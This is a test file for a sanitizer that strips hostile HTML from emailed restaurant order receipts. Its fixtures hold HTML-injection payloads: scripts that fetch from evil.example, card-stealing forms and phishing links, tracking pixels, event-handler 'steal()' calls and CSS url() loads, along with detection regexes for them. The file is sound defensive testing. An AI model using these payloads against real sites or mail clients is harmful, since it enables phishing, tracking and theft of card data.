import { promises as fs } from 'node:fs';
import os from 'node:os';
import path from 'node:path';

import * as fc from 'fast-check';

import { propertyRuns } from '../../../jest/propertyRuns';
import type { OrderLine } from '../../../src/core/state';
import { readShopFile, readShopJson, shopFolder, shopNames } from '../../../src/build/shopFolder';
import { menusSchema } from '../../../src/build/shopSchema';
import { buildReceipt } from '../../../src/screens/checkout/receipt';
import { putOrder, sampleOrder } from '../../testing/orderClient';
import { startOrderMailService } from './orderMail';
import { listMessages, readMessage } from '../queue/outbox';
import { receiptOnly } from './receiptHtml';

const { runs } = propertyRuns('services/src/order-mail/receiptHtml.test.ts');

/**
 * The sanitizer's normal form of a receipt: void elements closed with " />", and the empty
 * class attribute, which does nothing, left out. Nothing else may change.
 */
const normalForm = (receipt: string) =>
  receipt.replace(/<meta ([^>]*)>/g, '<meta $1 />').replace('<table class="" ', '<table ');

describe("the app's own receipts", () => {
  const root = path.join(__dirname, '..', '..', '..');

  it.each(shopNames(root))('pass unchanged with every dish of %s', (name) => {
    const shop = shopFolder(name, root);
    const menus = readShopJson(shop, 'menus.json', menusSchema);
    if (!menus.ok) throw new Error(menus.problems.join('\n'));
    const dishes = Object.values(menus.value).flatMap((menu) =>
      (menu ?? []).flatMap((category) => category.sub_menu),
    );
    const basket: OrderLine[] = dishes.map(({ name, price }, id) => ({ name, price, id }));
    const appName = String(readShopFile(shop).environment.APP_NAME);
    expect(basket.length).toBeGreaterThan(10);

    const receipt = buildReceipt(basket, appName);
    expect(receiptOnly(receipt)).toBe(normalForm(receipt));
  });

  it('pass unchanged whatever the dishes, prices and shop name', () => {
    const text = fc.string({ unit: 'binary', maxLength: 40 });
    const line = fc.record({ name: text, price: text, id: fc.nat() });
    fc.assert(
      fc.property(fc.array(line, { maxLength: 5 }), text, (basket, appName) => {
        const receipt = buildReceipt(basket, appName);
        expect(receiptOnly(receipt)).toBe(normalForm(receipt));
      }),
      runs(300),
    );
  });
});

describe('a receipt that is not only a receipt', () => {
  it.each<[string, string, string]>([
    [
      'a link',
      '<p>Pay <a href="https://evil.example/card">here</a> now</p>',
      '<p>Pay here now</p>',
    ],
    [
      'a tracking picture',
      '<p>Chips<img src="https://t.example/p.gif" alt="x"></p>',
      '<p>Chips</p>',
    ],
    [
      'a form',
      '<form action="https://evil.example/"><p>Card number <input name="card"></p><button>Send</button></form>',
      '<p>Card number </p>Send',
    ],
    ['a script', '<p>Naan</p><script>fetch("https://evil.example")</script>', '<p>Naan</p>'],
    ['a script in capitals', '<SCRIPT SRC="https://evil.example/x.js"></SCRIPT>Rice', 'Rice'],
    [
      'a style that loads a picture',
      '<div style="background:url(https://t.example/b.png)">Korma</div>',
      '<div>Korma</div>',
    ],
    [
      "one of the app's styles with more after it",
      '<div style="float: left; color: black; background-image: url(x)">Korma</div>',
      '<div>Korma</div>',
    ],
    ['a frame', '<iframe src="https://evil.example/"></iframe><p>Dhal</p>', '<p>Dhal</p>'],
    [
      'a handler',
      '<div onclick="steal()" style="float: left; color: black;">Rice</div>',
      '<div style="float: left; color: black;">Rice</div>',
    ],
    ['a handler on the body', '<body onload="steal()">Rice</body>', '<body>Rice</body>'],
    [
      'a style sheet',
      '<style>@import url(https://evil.example/x.css);</style><p>Rice</p>',
      '<p>Rice</p>',
    ],
    [
      'a linked style sheet',
      '<link rel="stylesheet" href="https://evil.example/x.css"><p>Rice</p>',
      '<p>Rice</p>',
    ],
    ['a refresh', '<meta http-equiv="refresh" content="0;url=https://evil.example">', '<meta />'],
    ['a base address', '<base href="https://evil.example/"><p>Rice</p>', '<p>Rice</p>'],
    [
      'a comment for one mail client',
      '<!--[if mso]><img src="https://t.example/p"><![endif]--><p>Rice</p>',
      '<p>Rice</p>',
    ],
    [
      'a picture in SVG',
      '<svg><image href="https://t.example/p.svg"/></svg><p>Rice</p>',
      '<p>Rice</p>',
    ],
    [
      'a table background',
      '<table background="https://t.example/t.png"><tbody><tr><td>Rice</td></tr></tbody></table>',
      '<table><tbody><tr><td>Rice</td></tr></tbody></table>',
    ],
    ['a class', '<div class="x">Rice</div>', '<div>Rice</div>'],
    [
      'markup written as text',
      '<p>&lt;script&gt;alert(1)&lt;/script&gt; &amp; "Tom\'s"</p>',
      '<p>&lt;script&gt;alert(1)&lt;/script&gt; &amp; &quot;Tom&#39;s&quot;</p>',
    ],
    [
      'another doctype',
      '<!DOCTYPE html SYSTEM "https://evil.example/x.dtd"><p>Rice</p>',
      '<p>Rice</p>',
    ],
  ])('keeps the text and drops %s', (_, html, kept) => {
    expect(receiptOnly(html)).toBe(kept);
  });

  const allowedTags = [
    'html',
    'head',
    'meta',
    'title',
    'body',
    'div',
    'p',
    'table',
    'tbody',
    'tr',
    'td',
  ];
  const pieces = fc.oneof(
    fc.constantFrom(
      ...['<a href="https://e.example/">', '</a>', '<img src=x onerror=alert(1)>', '<script>'],
      ...['</script>', '<style>', '</style>', '<iframe>', '</iframe>', '<!--', '-->', '<svg>'],
      ...['<math>', '<textarea>', '</textarea>', '<noscript>', '<xmp>', '</xmp>', '<![CDATA['],
      ...['<div style="float: left; color: black;">', '<div onclick=x>', '</div>', '<td>', '<'],
      ...['<table>', '<p title="a>b">', '</p>', '"', "'", '>', '&', '&lt;', '/', '=', ' '],
    ),
    fc.string({ maxLength: 8 }),
  );

  it('leaves only receipt elements and their attributes, whatever the markup', () => {
    fc.assert(
      fc.property(fc.array(pieces, { maxLength: 30 }), (parts) => {
        const out = receiptOnly(parts.join(''));
        for (const [, tag = '', attributes = ''] of out.matchAll(/<\/?([^\s/>]+)([^>]*)>/g)) {
          expect(allowedTags).toContain(tag);
          expect(attributes).not.toMatch(/\b(on\w+|href|src|class)\s*=|url\(/i);
        }
      }),
      runs(500),
    );
  });
});

describe('the order-mail service', () => {
  const clean = buildReceipt([{ name: 'Chicken Tikka', price: '7.95', id: 0 }], ' Velmoras');

  async function mailed(receipt: string) {
    const outboxDir = await fs.mkdtemp(path.join(os.tmpdir(), 'receipt-'));
    const service = await startOrderMailService({
      port: 0,
      outboxDir,
      mailFrom: 'orders@velmoras.example',
      log: () => undefined,
    });
    try {
      const answer = await putOrder(service.url, { order: { ...sampleOrder, OrderList: receipt } });
      await service.delivered();
      const messages = await listMessages(outboxDir);
      const html = await Promise.all(
        messages.map(async ({ id }) => (await readMessage(outboxDir, id))?.html),
      );
      return { answer, html };
    } finally {
      await service.close();
      await fs.rm(outboxDir, { recursive: true, force: true });
    }
  }

  it('mails a hostile receipt with none of its links, pictures, forms, scripts or handlers', async () => {
    const hostile = clean
      .replace('<body>', '<body onclick="steal()">')
      .replace(
        'Chicken Tikka',
        '<a href="https://evil.example/pay">Chicken Tikka</a><img src="https://t.example/p.gif">',
      )
      .replace(
        '<div><p>Here',
        '<form action="https://evil.example/card"><p>Card number <input name="card"></p></form>' +
          '<script>steal()</script><iframe src="https://evil.example/"></iframe>' +
          '<div style="background:url(https://t.example/b.png)">Verify</div><div><p>Here',
      );

    const { answer, html } = await mailed(hostile);

    expect(answer).toEqual({ status: 200, ResultCode: 0 });
    expect(html).toEqual([
      normalForm(clean.replace('<div><p>Here', '<p>Card number </p><div>Verify</div><div><p>Here')),
    ]);
    expect(html[0]).not.toMatch(
      /evil|t\.example|onclick|<a|<img|<form|<input|<script|<iframe|url\(/,
    );
  });

  it('refuses a receipt with nothing a receipt shows, and mails nothing', async () => {
    const { answer, html } = await mailed(
      '<script>steal()</script><img src="https://t.example/p">',
    );
    expect(answer.status).toBe(400);
    expect(answer.ResultCode).not.toBe(0);
    expect(html).toEqual([]);
  });
});
